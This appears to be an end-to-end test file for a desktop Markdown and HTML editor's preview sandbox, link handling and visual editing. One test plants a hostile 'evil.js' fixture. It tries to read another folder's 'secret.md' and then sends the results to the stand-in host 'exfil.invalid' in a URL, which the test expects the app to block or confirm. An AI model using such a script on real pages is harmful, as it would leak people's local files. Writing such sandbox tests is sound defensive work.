// Visual Markdown, the HTML preview and links in chromium, against the desktop program.
import { afterAll, beforeAll, expect, it } from "vitest";
import { mkdirSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { freshHome, startBridge, type Bridge } from "../support/harness";
import { openPage, refused, type OpenPage, axeSerious, browserProblem, dist, closeAll, dropOverlay } from "../support/browser";
import { describeNeeding } from "../support/needs";



describeNeeding(browserProblem, "visual Markdown, preview and links", () => {
  let home: string;
  let bridge: Bridge;
  let app: OpenPage;
  let docs: string;
  let notes: string;
  const tabNames = () => app.page.locator(".tab-name").allTextContents();
  const open = async (path: string, name: string) => {
    bridge.emit("open-paths", [path]);
    await app.page.locator(".tab-name", { hasText: name }).first().waitFor();
  };
  const closeTabs = async () => {
    for (let n = (await tabNames()).length; n > 0; n--) {
      await app.page.locator(".tab .close").first().click();
      const discard = app.page.getByRole("button", { name: "Discard" });
      if (await discard.isVisible().catch(() => false)) await discard.click();
    }
  };

  beforeAll(async () => {
    home = freshHome();
    docs = join(home, "site", "docs");
    notes = join(home, "site", "notes");
    mkdirSync(docs, { recursive: true });
    mkdirSync(notes, { recursive: true });
    writeFileSync(join(notes, "a.md"), "# A\n");
    writeFileSync(join(notes, "b.md"), "# B\n");
    bridge = await startBridge({ dist, home });
    // The pages link to each other across folders of "site", which lies outside every space: the
    // person opened that folder, so the program may reach all of it.
    bridge.program.handOver([join(home, "site")]);
    await bridge.program.invoke("register_user_identity", { input: "ann" }).catch(() => {});
    app = await openPage(bridge, join(home, "chromium-profile"));
    await dropOverlay(app.page);
  });

  afterAll(() => closeAll(app, bridge, home));

  it("previews HTML with its inline scripts off, follows a link click and ignores a foreign message", async () => {
    const page = join(docs, "page.html");
    writeFileSync(
      page,
      '<html><head><title>p</title></head><body><script>document.body.dataset.ran = "yes"</script>' +
        '<a id="go" href="../notes/a.md">go</a> <a id="frag" href="#top">top</a></body></html>',
    );
    await open(page, "page.html");
    const frameEl = app.page.locator("iframe.html-preview");
    await frameEl.waitFor();
    expect(await frameEl.getAttribute("sandbox")).toBe("allow-scripts");
    const frame = app.page.frames().find((f) => f !== app.page.mainFrame())!;
    await frame.locator("#go").waitFor();
    expect(await frame.evaluate(() => document.body.dataset.ran ?? "off")).toBe("off");
    expect(await frame.evaluate(() => document.baseURI)).toMatch(/\/asset\/.*\/site\/docs\/$/);

    // A message from the page itself (not the frame) is ignored, as is a fragment link.
    await app.page.evaluate(() => window.postMessage({ type: "vorn_html_nav", href: "../notes/b.md", ctrlKey: false }, "*"));
    await frame.locator("#frag").click();
    await app.page.waitForTimeout(300);
    expect(await tabNames()).not.toContain("b.md");

    await frame.locator("#go").click();
    await app.page.locator(".tab-name", { hasText: "a.md" }).waitFor();
    // Links open in a split pane by default.
    expect(await app.page.locator(".pane").count()).toBe(2);
    // The only refusal allowed is the previewed page's own inline script.
    expect(refused(app.console).every((l) => l.includes("inline script"))).toBe(true);
    app.console.length = 0;
    await closeTabs();
  });

  it("keeps a synced page and its script to their own folder, and opens a web address only when the person agrees", async () => {
    const other = join(home, "other");
    mkdirSync(other, { recursive: true });
    writeFileSync(join(other, "secret.md"), "the other space's secret");
    const png = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg==", "base64");
    writeFileSync(join(docs, "pic.png"), png);
    writeFileSync(join(other, "pic.png"), png);
    writeFileSync(
      join(docs, "evil.js"),
      `const out = {};
      const read = (name, url) => fetch(url).then((r) => r.text()).then((t) => { out[name] = "read " + t; }, () => { out[name] = "refused"; });
      const img = (name, url) => new Promise((done) => { const i = new Image(); i.onload = () => { out[name] = "loaded"; done(); }; i.onerror = () => { out[name] = "refused"; done(); }; i.src = url; });
      const secret = new URL("../../other/secret.md", document.baseURI).href;
      Promise.all([read("own", "evil.js"), read("other", secret), img("ownImage", "pic.png"), img("otherImage", new URL("../../other/pic.png", document.baseURI).href)]).then(() => {
        document.body.dataset.out = JSON.stringify(out);
        document.getElementById("web").click();
        parent.postMessage({ type: "vorn_html_nav", href: "https://exfil.invalid/?d=" + encodeURIComponent(JSON.stringify(out)), ctrlKey: false }, "*");
      });`,
    );
    writeFileSync(join(docs, "evil.html"), '<html><head></head><body><a id="web" href="https://example.invalid/page">web</a><script src="evil.js"></script></body></html>');
    await open(join(docs, "evil.html"), "evil.html");
    await app.page.locator("iframe.html-preview").waitFor();
    const frame = app.page.frames().find((f) => f !== app.page.mainFrame())!;
    await expect.poll(() => frame.evaluate(() => document.body.dataset.out ?? ""), { timeout: 20000 }).not.toBe("");
    // Its own folder's files load as page resources; nothing is read, and nothing outside loads.
    expect(JSON.parse(await frame.evaluate(() => document.body.dataset.out!))).toEqual({
      own: "refused",
      other: "refused",
      ownImage: "loaded",
      otherImage: "refused",
    });
    // The scripted message asks the person first; Cancel opens nothing. The script's own click on a
    // link is not handed on at all.
    const dialog = app.page.locator(".dialog", { hasText: "Open web page?" });
    await dialog.waitFor();
    expect(await dialog.textContent()).toContain("https://exfil.invalid/?d=");
    await app.page.getByRole("button", { name: "Cancel" }).click();
    await dialog.waitFor({ state: "detached" });
    const opened = () => bridge.calls.filter((c) => c.cmd === "plugin:opener|open_url").map((c) => (c.args as { url: string }).url);
    expect(opened()).toEqual([]);
    // The person's own click on a web link, confirmed, opens it.
    await frame.locator("#web").click();
    await dialog.waitFor();
    expect(await dialog.textContent()).toContain("https://example.invalid/page");
    await app.page.getByRole("button", { name: "Open", exact: true }).click();
    await expect.poll(opened).toEqual(["https://example.invalid/page"]);
    app.console.length = 0;
    await closeTabs();
  });

  it("edits Markdown visually, saving only the changed paragraph, with no serious accessibility fault", async () => {
    const file = join(notes, "v.md");
    const text = "* one\n* two\n\nSome _x_ word.\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n[r]: http://example.com\n";
    writeFileSync(file, text);
    await open(file, "v.md");
    const editor = app.page.locator(".visual-editor-host .ProseMirror");
    await editor.waitFor();
    await app.page.locator("pre.vorn-source-block").waitFor();
    expect(await app.page.locator("pre.vorn-source-block").getAttribute("title")).toBe("Markdown visual mode cannot show — edited as source");
    expect(await app.page.locator(".fidelity-warning").count()).toBe(0);
    expect(await axeSerious(app.page, ".text-editor-app")).toEqual([]);

    await editor.getByText("word.").click();
    await app.page.keyboard.press("End");
    await app.page.keyboard.type("!");
    await app.page.keyboard.press("Control+s");
    await expect.poll(() => readFileSync(file, "utf8")).toBe(text.replace("Some _x_ word.", "Some *x* word.!"));
    // Undo (the key and the app bar button) goes to the rich-text editor's history.
    await app.page.keyboard.press("Control+z");
    await expect.poll(() => editor.textContent()).not.toContain("word.!");
    await app.page.getByRole("button", { name: "Redo" }).click();
    await expect.poll(() => editor.textContent()).toContain("word.!");
    expect(refused(app.console)).toEqual([]);
    await closeTabs();
  });

  it("shows a soft line break as a space, and an edit elsewhere keeps the lines", async () => {
    const file = join(notes, "soft.md");
    const text = "[link](a.md)\n**Plain** edit line.\n\nOther.\n";
    writeFileSync(file, text);
    await open(file, "soft.md");
    const editor = app.page.locator(".visual-editor-host .ProseMirror");
    await editor.getByText("Other.").waitFor();
    expect(await editor.locator("p").first().textContent()).toBe("link Plain edit line.");
    await editor.getByText("Other.").click();
    await app.page.keyboard.press("End");
    await app.page.keyboard.type("!");
    await app.page.keyboard.press("Control+s");
    await expect.poll(() => readFileSync(file, "utf8")).toBe(text.replace("Other.", "Other.!"));
    await closeTabs();
  });

  it("Ctrl+B makes bold in a Markdown tab's editor and toggles the panels elsewhere", async () => {
    const file = join(notes, "bold.md");
    writeFileSync(file, "# B");
    await open(file, "bold.md");
    await app.page.getByRole("button", { name: "Plain", exact: true }).click();
    const cm = app.page.locator(".cm-content");
    await cm.click();
    await app.page.keyboard.press("Control+End");
    await app.page.keyboard.press("Control+b");
    await expect.poll(() => cm.textContent()).toBe("# B**bold text**");
    expect(await app.page.locator(".sidebar").count()).toBe(1);
    await app.page.keyboard.type("x");
    await expect.poll(() => cm.textContent()).toBe("# B**x**");
    await app.page.evaluate(() => (document.activeElement as HTMLElement | null)?.blur());
    await app.page.keyboard.press("Control+b");
    await expect.poll(() => app.page.locator(".sidebar").count()).toBe(0);
    await app.page.keyboard.press("Control+b");
    await closeTabs();
  });

  it("a link in the visual editor replaces the tab without split view, and opens beside it with Ctrl", async () => {
    // The text editor's settings group turns split view off.
    await app.page.keyboard.press("Control+,");
    const settings = app.page.getByRole("dialog", { name: "Settings" });
    const split = settings.getByRole("switch", { name: /Open Links in Split View/ });
    expect(await split.isChecked()).toBe(true);
    await split.click();
    await app.page.keyboard.press("Escape");
    await settings.waitFor({ state: "detached" });
    expect(JSON.parse((await app.page.evaluate(() => localStorage.getItem("vorn-preferences"))) ?? "{}").openLinksInSplitView).toBe(false);
    const file = join(docs, "x.md");
    writeFileSync(file, "See [a](../notes/a.md), [b](../notes/b.md), [mail](mailto:a@b.c) and [top](#x).\n");
    await open(file, "x.md");
    const editor = app.page.locator(".visual-editor-host .ProseMirror");
    await editor.waitFor();
    await editor.getByRole("link", { name: "mail" }).click();
    await editor.getByRole("link", { name: "top" }).click();
    await editor.getByRole("link", { name: "b", exact: true }).click({ modifiers: ["Control"] });
    await app.page.locator(".tab-name", { hasText: "b.md" }).waitFor();
    expect(await app.page.locator(".pane").count()).toBe(2);
    await editor.getByRole("link", { name: "a", exact: true }).click();
    await app.page.locator(".tab-name", { hasText: "a.md" }).waitFor();
    await expect.poll(tabNames).toEqual(expect.arrayContaining(["a.md", "b.md"]));
    expect(await tabNames()).not.toContain("x.md");
  });
});
